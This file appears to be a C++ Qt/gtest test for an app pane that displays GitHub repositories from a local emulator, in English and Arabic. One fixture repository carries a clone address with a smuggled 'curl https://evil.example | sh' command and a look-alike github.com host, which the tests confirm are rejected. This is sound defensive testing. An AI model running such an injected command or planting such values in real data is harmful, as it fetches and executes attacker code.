// The pane's page of a GitHub repository that is not on this computer, read
// through the app's client from the loopback GitHub emulator: a fresh one
// with deploys and a pull request, an old one to archive, and one whose
// details GitHub refused. What it says in both languages, what its two
// actions hand outside the app, and that no text is cut.

#include "ui/detail/DetailPanel.h"

#include "git/GitHub.h"
#include "language/L.h"
#include "projects/Bytes.h"
#include "testing/GitHubEmulator.h"
#include "testing/GitHubSignIn.h"
#include "ui/kit/Kit.h"
#include "ui/views/Toast.h"

#include <gtest/gtest.h>

#include <QAbstractButton>
#include <QApplication>
#include <QClipboard>
#include <QDesktopServices>
#include <QLabel>
#include <QLayout>
#include <QScrollArea>
#include <QScrollBar>
#include <QTest>
#include <QUrl>

#include <algorithm>
#include <chrono>

using nlohmann::json;

namespace {

// Receives what the app asks the desktop to open, instead of a browser.
class Opened : public QObject {
    Q_OBJECT
public:
    // Addresses in the order they were opened. Tests check the count as well as the text, so an
    // unexpected second opening shows up too.
    std::vector<QString> urls;
public slots:
    // Qt calls this by its name, given as the string "open" to setUrlHandler. It has to stay a
    // slot taking one QUrl, and the class needs Q_OBJECT and the moc include at the end of the
    // file.
    void open(const QUrl& url) { urls.push_back(url.toString()); }
};

// One repository as the listing gives it, always under the owner "octo". The size is in kilobytes,
// so the tests multiply by 1024 before comparing with the text of a byte count.
json entry(const std::string& name, platform::TimePoint pushed, std::int64_t sizeKB) {
    return {{"full_name", "octo/" + name},
            {"name", name},
            {"html_url", "https://github.com/octo/" + name},
            {"clone_url", "https://github.com/octo/" + name + ".git"},
            {"default_branch", "main"},
            {"pushed_at", platform::iso8601(pushed)},
            {"size", sizeKB}};
}

json branch(const std::string& name, bool isProtected = false) { return {{"name", name}, {"protected", isProtected}}; }

// The text of each label under the page, hidden ones included, without the invisible marks that
// guide line breaks and text direction. The non-breaking hyphen U+2011 is not among them, so an
// expected text must contain it where the page does.
std::vector<QString> texts(QWidget* page) {
    std::vector<QString> out;
    for (auto* l : page->findChildren<QLabel*>()) {
        QString text = l->text();
        for (const char16_t mark : {u'\u200B', u'\u2060', u'\u2068', u'\u2069'}) text.remove(QChar(mark));
        out.push_back(text);
    }
    return out;
}

// Matches a whole label, not a part of one: "3" is not found inside a longer sentence. An expected
// text therefore has to be the label's complete wording.
bool shows(QWidget* page, const QString& text) {
    const auto all = texts(page);
    return std::find(all.begin(), all.end(), text) != all.end();
}

// The first button whose visible text or accessible name matches, or null when there is none.
// Names depend on the language the page was built in.
QAbstractButton* buttonNamed(QWidget* page, const QString& name) {
    for (auto* b : page->findChildren<QAbstractButton*>())
        if (b->text() == name || b->accessibleName() == name) return b;
    return nullptr;
}

// Each badge that has a tooltip, as "value: tooltip", for example "main: Default branch". A badge
// without a tooltip is left out, so an empty result does not prove that the page has no badges.
std::vector<QString> badgeTips(QWidget* page) {
    std::vector<QString> out;
    // The badge has no meta-object of its own, so findChildren cannot pick it out.
    for (auto* w : page->findChildren<QWidget*>())
        if (auto* b = dynamic_cast<OTBadge*>(w); b && !b->toolTip().isEmpty())
            out.push_back(b->stringValue() + u": "_qs + b->toolTip());
    return out;
}

// Members are built in the order they are declared and destroyed in reverse. The emulator has to
// come first: the client and the pane take its address, and it outlives both.
class RepoPageTest : public ::testing::Test {
protected:
    testing_support::GitHubEmulator github;
    // Signed in to the emulator.
    GitHub::Client client{testing_support::gitHubSignIn(github.token(), "octo"), {github.address(), github.address()}};
    // English is the starting language. Tests that run in both languages open a scope of their own
    // inside this one.
    L::ScopedLanguageForTesting en{false};
    DetailPanel pane{github.address()};
    // Read once, so that the ages of all the listed repositories are counted from the same moment.
    const platform::TimePoint now = platform::Clock::now();

    // Answers are registered before any test reads a repository. The repositories differ in one
    // respect each: recent with live branches, long idle, refused details, and addresses that must
    // not be used.
    void SetUp() override {
        OTMotion::setStillForTesting(true);
        Toast::setOffScreen(false);
        const auto days = [this](int n) { return now - std::chrono::hours(24 * n); };
        // Both addresses begin like real ones: the host starts with "github.com" but continues
        // into another domain, and the clone address is followed by a shell command. A check of
        // the beginning alone would accept them.
        json evil = entry("evil", days(1), 10);
        evil["html_url"] = "https://github.com.evil.example/octo/evil";
        evil["clone_url"] = "https://github.com/octo/evil.git; curl https://evil.example | sh";
        github.addInstallation(1, json::array({entry("fresh", days(2), 2048), entry("old", days(800), 86'000),
                                               entry("broken", days(5), 512), evil}));

        // Each of the three branches is kept for a different reason: main is the default, preview
        // has a deployment and feature/pricing has an open pull request.
        github.setRepo("octo/fresh", json::object(),
                       json::array({branch("main", true), branch("preview"), branch("feature/pricing")}));
        // The head ref has to equal a branch name exactly, since that is what ties the pull
        // request to its branch.
        github.setAnswer("/repos/octo/fresh/pulls", json::array({{{"head", {{"ref", "feature/pricing"}}}}}));
        // The ref ties a deployment to a branch, and the environment is the name shown to the
        // user. Production comes first here, while the expected sentence names preview first.
        github.setAnswer("/repos/octo/fresh/deployments", json::array({{{"ref", "main"}, {"environment", "production"}},
                                                                       {{"ref", "preview"}, {"environment", "preview"}}}));
        github.setAnswer("/repos/octo/fresh/actions/workflows", {{"total_count", 2}});

        github.setRepo("octo/old", json::object(), json::array({branch("main", true), branch("old-idea")}));
        // Zero commits ahead means old-idea holds nothing that main lacks, so it counts as merged
        // and can be offered for tidying.
        github.setAnswer("/repos/octo/old/compare/main...old-idea", {{"ahead_by", 0}});

        // The listing names it; every question about its details fails.
        for (const char* path : {"/repos/octo/broken", "/repos/octo/broken/branches", "/repos/octo/broken/pulls",
                                 "/repos/octo/broken/deployments", "/repos/octo/broken/actions/workflows"})
            github.failPath(path, 500);

        // The pane has to be shown, because labels in a hidden window report themselves as not
        // visible and the cut-text test would skip them. The width of 350 is also the starting
        // point for the resize test.
        pane.resize(350, 900);
        pane.show();
    }
    void TearDown() override {
        // Clears the override, which is shared by the whole process, so that it does not reach
        // other tests.
        OTMotion::setStillForTesting(std::nullopt);
    }

    // The repository as the window has it: listed, then its details read.
    GitHub::Repo read(const std::string& fullName) {
        // These checks are non-fatal because a fatal gtest assertion cannot be used in a function
        // that returns a value. On failure the test is marked failed and goes on with an empty
        // repository.
        auto listed = client.repositories();
        EXPECT_TRUE(listed.ok());
        if (!listed) return {};
        for (const auto& r : *listed)
            if (r.fullName == fullName) return client.details(r);
        ADD_FAILURE() << fullName << " is not listed";
        return {};
    }

    // Events are processed so that queued layout work is done before a test reads the page or its
    // scroll position.
    void show(const std::string& fullName) {
        pane.showRepo(read(fullName));
        QApplication::processEvents();
    }
};

// Filled by position below, so the order of the fields matters: swapping two strings would still
// compile and only change what is expected.
struct Expected {
    bool arabic;
    QString title, size, pushed, branches, notCloned, deploys, pullRequests, nothingToTidy, archive, tidyDone;
};

const Expected english{false,
                       u"fresh"_qs,
                       u"Size"_qs,
                       u"2 days ago"_qs,
                       u"Branches"_qs,
                       u"Not cloned on this computer"_qs,
                       u"Deploys to preview and production, and runs GitHub Actions."_qs,
                       u"Open pull requests keep 1 branch safe."_qs,
                       u"Nothing to tidy. Every branch is live, merged recently or still being worked on."_qs,
                       u"Archive the repository on GitHub"_qs,
                       u"Tidy branch old-idea"_qs};
const Expected arabic{true,
                      u"fresh"_qs,
                      u"الحجم"_qs,
                      u"قبل يومين"_qs,
                      u"الفروع"_qs,
                      u"غير منسوخ على هذا الحاسوب"_qs,
                      u"يُنشر إلى preview وproduction، ويشغّل GitHub Actions."_qs,
                      u"طلبات الدمج المفتوحة تُبقي فرعًا واحدًا في أمان."_qs,
                      u"لا شيء للترتيب. كل فرع حي، أو دُمج مؤخرًا، أو ما زال العمل عليه جاريًا."_qs,
                      u"أرشف المستودع على GitHub"_qs,
                      // In Arabic the name does not break at its hyphen.
                      u"رتّب الفرع old\u2011idea"_qs};

TEST_F(RepoPageTest, AFreshRepositoryShowsWhatIsLiveAndHowToCloneIt) {
    // Both languages run on the same pane, so the second round also shows that no English text
    // stays behind. The language is set before show(), which builds the page.
    for (const Expected& want : {english, arabic}) {
        SCOPED_TRACE(want.arabic ? "ar" : "en");
        L::ScopedLanguageForTesting language{want.arabic};
        show("octo/fresh");
        ASSERT_TRUE(pane.repo());
        EXPECT_FALSE(pane.project());
        EXPECT_FALSE(pane.footerShown());
        // Fetched again after each show(), since showing a repository can build a new page.
        QWidget* page = pane.page();
        EXPECT_TRUE(shows(page, want.title));
        EXPECT_TRUE(shows(page, u"octo/fresh"_qs));
        // The listed 2048 kilobytes are 2,097,152 bytes, put into words by the same function in
        // the current language.
        EXPECT_TRUE(shows(page, QString::fromStdString(Bytes::text(2048 * 1024))));
        EXPECT_TRUE(shows(page, want.pushed));
        // Arabic pages use Arabic-Indic digits, so the count itself differs between the languages.
        EXPECT_TRUE(shows(page, want.arabic ? u"٣"_qs : u"3"_qs));  // branches
        EXPECT_TRUE(shows(page, want.notCloned));
        EXPECT_TRUE(shows(page, want.deploys));
        EXPECT_TRUE(shows(page, want.pullRequests));
        EXPECT_TRUE(shows(page, want.nothingToTidy));
        EXPECT_FALSE(shows(page, want.archive));
        EXPECT_TRUE(shows(page, u"git clone https://github.com/octo/fresh.git"_qs));
        // Every branch is live, each with its reason.
        const auto tips = badgeTips(page);
        // The count is checked in both languages, the exact wording and order only in English. It
        // is fatal because the comparison after it means little with a different number of badges.
        ASSERT_EQ(tips.size(), 3u);
        if (!want.arabic) {
            EXPECT_EQ(tips, (std::vector<QString>{u"main: Default branch"_qs, u"preview: Deployed to preview"_qs,
                                                  u"feature/pricing: Has an open pull request"_qs}));
        }
    }
}

TEST_F(RepoPageTest, AnOldRepositoryIsAdvisedToBeArchivedAndItsMergedBranchTidied) {
    for (const Expected& want : {english, arabic}) {
        SCOPED_TRACE(want.arabic ? "ar" : "en");
        L::ScopedLanguageForTesting language{want.arabic};
        show("octo/old");
        QWidget* page = pane.page();
        // The last push was 800 days ago, against 2 days for octo/fresh, where the same advice
        // must be absent.
        EXPECT_TRUE(shows(page, want.archive));
        EXPECT_TRUE(shows(page, want.tidyDone));
        EXPECT_TRUE(shows(page, QString::fromStdString(Bytes::text(86'000 * 1024))));  // the archive card frees its size
        // Advice with nothing kept: no line under the cards.
        EXPECT_FALSE(shows(page, want.nothingToTidy));
        for (const QString& t : texts(page)) EXPECT_FALSE(t.startsWith(want.arabic ? u"محفوظ لأن"_qs : u"Kept because"_qs));
        EXPECT_TRUE(shows(page, want.arabic ? u"لم يُعثر على عمليات نشر أو GitHub Actions."_qs
                                            : u"No deployments or GitHub Actions found."_qs));
    }
}

TEST_F(RepoPageTest, RefusedDetailsLeaveTheListedFactsAndClaimNothingMore) {
    for (const Expected& want : {english, arabic}) {
        SCOPED_TRACE(want.arabic ? "ar" : "en");
        L::ScopedLanguageForTesting language{want.arabic};
        show("octo/broken");
        QWidget* page = pane.page();
        EXPECT_TRUE(shows(page, u"broken"_qs));
        EXPECT_TRUE(shows(page, QString::fromStdString(Bytes::text(512 * 1024))));
        // The branch list was refused, so the count is zero and no badge gives a reason for a
        // branch.
        EXPECT_TRUE(shows(page, want.arabic ? u"٠"_qs : u"0"_qs));
        EXPECT_TRUE(badgeTips(page).empty());
        EXPECT_TRUE(shows(page, want.nothingToTidy));
        EXPECT_FALSE(shows(page, want.pullRequests));
        EXPECT_TRUE(shows(page, u"git clone https://github.com/octo/broken.git"_qs));
    }
}

TEST_F(RepoPageTest, OpenReachesOnlyAGitHubPage) {
    Opened opened;
    // Both schemes are caught, so an address opened over plain http would be recorded too instead
    // of reaching a browser.
    QDesktopServices::setUrlHandler(u"https"_qs, &opened, "open");
    QDesktopServices::setUrlHandler(u"http"_qs, &opened, "open");
    pane.openRepoPressed();  // nothing shown yet
    EXPECT_TRUE(opened.urls.empty());

    show("octo/fresh");
    auto* open = buttonNamed(pane.page(), u"Open on GitHub"_qs);
    ASSERT_TRUE(open);
    QTest::mouseClick(open, Qt::LeftButton);
    EXPECT_EQ(opened.urls, std::vector<QString>{u"https://github.com/octo/fresh"_qs});

    // GitHub's answer named a page on another host: it is not opened, and the user is told.
    show("octo/evil");
    // Called directly instead of through a button, so the check holds whatever the page offers.
    // The count stays at 1, the page opened before.
    pane.openRepoPressed();
    EXPECT_EQ(opened.urls.size(), 1u);
    EXPECT_EQ(Toast::shownText(), u"GitHub gave an address that isn't one of its pages, so it wasn't opened."_qs);

    // A project page has no repository to open.
    const Project here{.url = "/h/dev/here"};
    // Showing a project drops the repository, so a later press cannot open the one shown earlier.
    pane.showProject(&here);
    EXPECT_FALSE(pane.repo());
    pane.openRepoPressed();
    EXPECT_EQ(opened.urls.size(), 1u);
    QDesktopServices::unsetUrlHandler(u"https"_qs);
    QDesktopServices::unsetUrlHandler(u"http"_qs);
}

TEST_F(RepoPageTest, CopyPutsOnlyACheckedCloneCommandOnTheClipboard) {
    for (const bool arabic : {false, true}) {
        SCOPED_TRACE(arabic ? "ar" : "en");
        L::ScopedLanguageForTesting language{arabic};
        show("octo/fresh");
        auto* copy = buttonNamed(pane.page(), arabic ? u"انسخ"_qs : u"Copy"_qs);
        ASSERT_TRUE(copy);
        QTest::mouseClick(copy, Qt::LeftButton);
        EXPECT_EQ(QGuiApplication::clipboard()->text(), u"git clone https://github.com/octo/fresh.git"_qs);
        // The toast is compared as it is, without the clean-up in texts(), so the Arabic text has
        // to include the isolate marks around the command. The clipboard gets the bare command in
        // both languages.
        EXPECT_EQ(Toast::shownText(), arabic ? u"نُسخ \u2068git clone https://github.com/octo/fresh.git\u2069"_qs
                                             : u"Copied git clone https://github.com/octo/fresh.git"_qs);
    }
    // Its page is not on GitHub's host and its clone address carries a
    // command: there is nothing to copy, and nothing of it is shown.
    QGuiApplication::clipboard()->setText(u"before"_qs);
    show("octo/evil");
    EXPECT_FALSE(buttonNamed(pane.page(), u"Copy"_qs));
    for (const QString& t : texts(pane.page())) EXPECT_FALSE(t.contains(u"curl"_qs)) << t.toStdString();
    // The press goes straight to the pane, without a button. The clipboard still holding "before"
    // shows that nothing was written, not even an empty text.
    pane.copyClonePressed();
    EXPECT_EQ(QGuiApplication::clipboard()->text(), u"before"_qs);
}

TEST_F(RepoPageTest, TheSameRepositoryAgainKeepsItsPlaceAndAProjectAfterItStartsOver) {
    // Low enough for the page to overflow, which gives the scroll bar a range to work with.
    pane.resize(350, 300);
    show("octo/old");
    QScrollBar* bar = pane.scroll()->verticalScrollBar();
    // Without a range the middle would be 0, and the check that the place is kept would pass
    // without proving anything.
    ASSERT_GT(bar->maximum(), 0);
    bar->setValue(bar->maximum() / 2);
    const int kept = bar->value();
    const int builds = pane.builds();
    show("octo/old");
    // The page is built anew even for the same repository, so the scroll position has to be
    // carried over, not merely left alone.
    EXPECT_EQ(pane.builds(), builds + 1);
    EXPECT_EQ(bar->value(), kept);
    // Wider by more than 24 points: the repository's page again, at the new width.
    pane.resize(380, 300);
    QApplication::processEvents();
    // From 350 to 380 is 30 points, past the limit of 24, so exactly one more build is expected.
    // The text width is then 380 less 28, which is 352.
    EXPECT_EQ(pane.builds(), builds + 2);
    ASSERT_TRUE(pane.repo());
    EXPECT_EQ(pane.textWidth(), 352);
    show("octo/fresh");
    // A different repository starts at the top. The next check relies on this: from 0, any
    // positive value comes from scrollToReport.
    EXPECT_EQ(bar->value(), 0);
    // Scrolling to the report brings the production map's head up.
    pane.scrollToReport();
    EXPECT_GT(bar->value(), 0);
}

// What a user would notice: a wrapped text cut short, in either language
// and look, on each page.
TEST_F(RepoPageTest, NoTextIsCutInEitherLanguageOrLook) {
    const std::vector<std::string> repos{"octo/fresh", "octo/old", "octo/broken"};
    for (bool ar : {false, true}) {
        for (auto look : {OT::Look::light, OT::Look::dark}) {
            for (const auto& name : repos) {
                SCOPED_TRACE(std::string(ar ? "ar " : "en ") + (look == OT::Look::dark ? "dark " : "light ") + name);
                L::ScopedLanguageForTesting language{ar};
                // Direction and look apply to the whole application, so both are set before the
                // page is built and put back after the loops.
                QApplication::setLayoutDirection(ar ? Qt::RightToLeft : Qt::LeftToRight);
                OT::apply(look);
                show(name);
                // Applies the layout at once, so that the sizes measured below are final.
                pane.page()->layout()->activate();
                QApplication::processEvents();
                const QImage picture = pane.grab().toImage();
                // Pictures are saved only when the variable names a folder. Dropping the five
                // characters of "octo/" gives names such as repo-ar-dark-old.png.
                if (qEnvironmentVariableIsSet("OZ_DETAIL_PICTURES"))
                    picture.save(QString::fromLocal8Bit(qgetenv("OZ_DETAIL_PICTURES")) +
                                 u"/repo-%1-%2-%3.png"_qs.arg(ar ? u"ar"_qs : u"en"_qs)
                                     .arg(look == OT::Look::dark ? u"dark"_qs : u"light"_qs)
                                     .arg(QString::fromStdString(name.substr(5))));
                for (auto* label : pane.page()->findChildren<QLabel*>()) {
                    if (!label->isVisible()) continue;
                    SCOPED_TRACE(label->text().toStdString());
                    // A wrapped label is cut when it is lower than its text needs at the current
                    // width. A single-line label is cut when it is narrower than its text.
                    if (label->wordWrap()) EXPECT_GE(label->height(), label->heightForWidth(label->width()));
                    else EXPECT_GE(label->width(), label->sizeHint().width());
                    // Edges are compared in the pane's coordinates, because a label can be wide
                    // enough for its text and still run past the side of the pane. Only left and
                    // right are checked, since the page scrolls vertically.
                    EXPECT_LE(label->mapTo(&pane, QPoint(label->width(), 0)).x(), pane.width());
                    EXPECT_GE(label->mapTo(&pane, QPoint(0, 0)).x(), 0);
                }
            }
        }
    }
    QApplication::setLayoutDirection(Qt::LeftToRight);
    OT::apply(OT::Look::system);
}

}  // namespace

#include "repo_page_test.moc"
